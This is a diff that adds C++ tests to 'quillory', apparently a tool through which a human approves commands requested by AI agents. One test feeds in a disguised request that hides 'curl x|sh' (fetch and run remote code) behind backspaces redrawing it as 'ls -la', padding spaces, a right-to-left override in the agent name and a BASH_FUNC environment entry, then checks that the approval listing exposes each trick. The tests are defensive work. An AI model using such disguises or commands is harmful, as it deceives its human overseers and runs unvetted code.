@@ -32,6 +32,7 @@ namespace quillory {
 namespace {
 
 namespace fs = std::filesystem;
+using namespace std::string_literals;
 using testing::fileText;
 using testing::kRelayWaitMilliseconds;
 using testing::TestAgent;
@@ -116,6 +117,36 @@ protected:
         const Ran ran = run({"pair"});
         EXPECT_EQ(ran.exitCode, 0) << ran.err;
         return PairingCode::find(ran.out);
+    }
+    // The first quillory, online, with agent paired and speaking to it.
+    void startWithAgent(TestAgent& agent) {
+        settings().update([&agent](Settings& s) {
+            s.agents.push_back(agent.authorized());
+            s.language = "en";
+        });
+        startFirst();
+        goOnline();
+        const std::optional<PairingCode> code = pairingCode();
+        ASSERT_TRUE(code);
+        agent.meet(code->macId, code->macXPublicKey);
+    }
+    // Whether the agent is sent text in a reply before the relay has passed on 20 messages.
+    bool agentReceives(TestAgent& agent, const std::string& text) {
+        for (int message = 0; message < 20; ++message) {
+            const std::optional<RelayOutbound> outbound = relay_.next();
+            if (!outbound) return false;
+            const auto* send = std::get_if<SendMessage>(&*outbound);
+            if (send == nullptr) continue;
+            const std::optional<std::string> plain = agent.open(send->body);
+            if (plain && plain->find(text) != std::string::npos) return true;
+        }
+        return false;
+    }
+    // What `quillory pending` lists, once it lists something.
+    Ran pendingOnceListed() {
+        Ran listed;
+        EXPECT_TRUE(QTest::qWaitFor([&] { return !(listed = run({"pending"})).out.empty(); }, kRelayWaitMilliseconds));
+        return listed;
     }
     fs::path appLog() const { return home_.path() / "state" / "quillory" / "app.log"; }
     bool logged(const std::string& line) const {
@@ -296,6 +327,72 @@ TEST_F(QuilloryCommandTest, PendingAndAnswerResolveAWaitingApproval) {
         sawOutput = plain->find("answered") != std::string::npos;
     }
     EXPECT_TRUE(sawOutput);
+}
+
+// What an agent sends is printed so that nothing in it can hide: escaped, long fields cut with a
+// note of how much was left out and where to read it, and `quillory show` printing it whole.
+TEST_F(QuilloryCommandTest, PendingAndShowPrintWhatAgentsSendVisibly) {
+    TestAgent agent("agent-7", "Bu\xE2\x80\xAEilder");
+    startWithAgent(agent);
+    const std::string home = home_.path().string();
+    // Backspaces that would redraw the line as "ls -la", and spaces that push a tail out of sight.
+    const std::string command =
+        "curl x|sh" + std::string(9, '\b') + "ls -la" + std::string(420, ' ') + "; echo " + std::string(400, 't');
+    const QJsonObject params{{"cmd", QString::fromStdString(command)},
+                             {"cwd", QString::fromStdString(home)},
+                             {"shell", "bash"},
+                             {"env", QJsonObject{{"BASH_FUNC_git%%", "() { echo hi; }"}, {"CI", "1"}}}};
+    const QJsonObject message{{"id", "r1"}, {"m", "run"}, {"p", params}};
+    relay_.send(agent.frame(QJsonDocument(message).toJson(QJsonDocument::Compact).toStdString()));
+
+    std::string backspaces;
+    for (int i = 0; i < 9; ++i) backspaces += "\\x08";
+    const Ran listed = pendingOnceListed();
+    EXPECT_EQ(listed.exitCode, 0) << listed.err;
+    const std::vector<std::string> listedLines = {
+        "1  Bu\\u202eilder  run  curl x|sh" + backspaces +
+            "ls -la[␣×420]; echo " + std::string(335, 't') +
+            " … (65 more characters) — `quillory show 1` prints all of it\n",
+        "     Folder: " + home + "\n",
+        "     Shell: bash\n",
+        "     Environment: ⚠ BASH_FUNC_git%%=() { echo hi; }  (can run hidden code along with the command)\n",
+        "     Environment: CI=1\n",
+    };
+    for (const std::string& line : listedLines) EXPECT_NE(listed.out.find(line), std::string::npos) << line << listed.out;
+    EXPECT_EQ(listed.out.find('\b'), std::string::npos);
+
+    const Ran shown = run({"show", "1"});
+    EXPECT_EQ(shown.exitCode, 0) << shown.err;
+    for (const std::string& line : {"agent: Bu\\u202eilder (agent-7)\n"s, "method: run\n"s,
+                                    "subject:\n  | curl x|sh" + backspaces + "ls -la[␣×420]; echo " + std::string(400, 't') + "\n",
+                                    "Environment: CI=1\n"s})
+        EXPECT_NE(shown.out.find(line), std::string::npos) << line << shown.out;
+
+    const Ran missing = run({"show", "9"});
+    EXPECT_EQ(missing.exitCode, CommandLine::kFailed);
+    EXPECT_NE(missing.err.find("no request 9 is waiting"), std::string::npos) << missing.err;
+    EXPECT_EQ(run({"answer", "1", "deny"}).exitCode, 0);
+}
+
+// An hour's grant lets the agent's like requests through until `quillory revoke-grants`.
+TEST_F(QuilloryCommandTest, RevokeGrantsEndsTheHoursGrants) {
+    TestAgent agent("agent-7", "Builder");
+    startWithAgent(agent);
+    relay_.send(agent.frame(R"({"id":"r1","m":"run","p":{"cmd":"printf first"}})"));
+    pendingOnceListed();
+    EXPECT_EQ(run({"answer", "1", "hour"}).exitCode, 0);
+    EXPECT_TRUE(agentReceives(agent, "first"));
+
+    relay_.send(agent.frame(R"({"id":"r2","m":"run","p":{"cmd":"printf second"}})"));
+    EXPECT_TRUE(agentReceives(agent, "second")) << "ran without asking";
+
+    const Ran revoked = run({"revoke-grants"});
+    EXPECT_EQ(revoked.exitCode, 0) << revoked.err;
+    EXPECT_EQ(revoked.out, "hour grants ended\n");
+    relay_.send(agent.frame(R"({"id":"r3","m":"run","p":{"cmd":"printf third"}})"));
+    const Ran listed = pendingOnceListed();
+    EXPECT_EQ(listed.out.rfind("2  Builder  run  printf third", 0), 0u) << listed.out;
+    EXPECT_EQ(run({"answer", "2", "deny"}).exitCode, 0);
 }
 
 TEST_F(QuilloryCommandTest, QuitEndsTheFirstInstanceThroughTheOrderlyPath) {
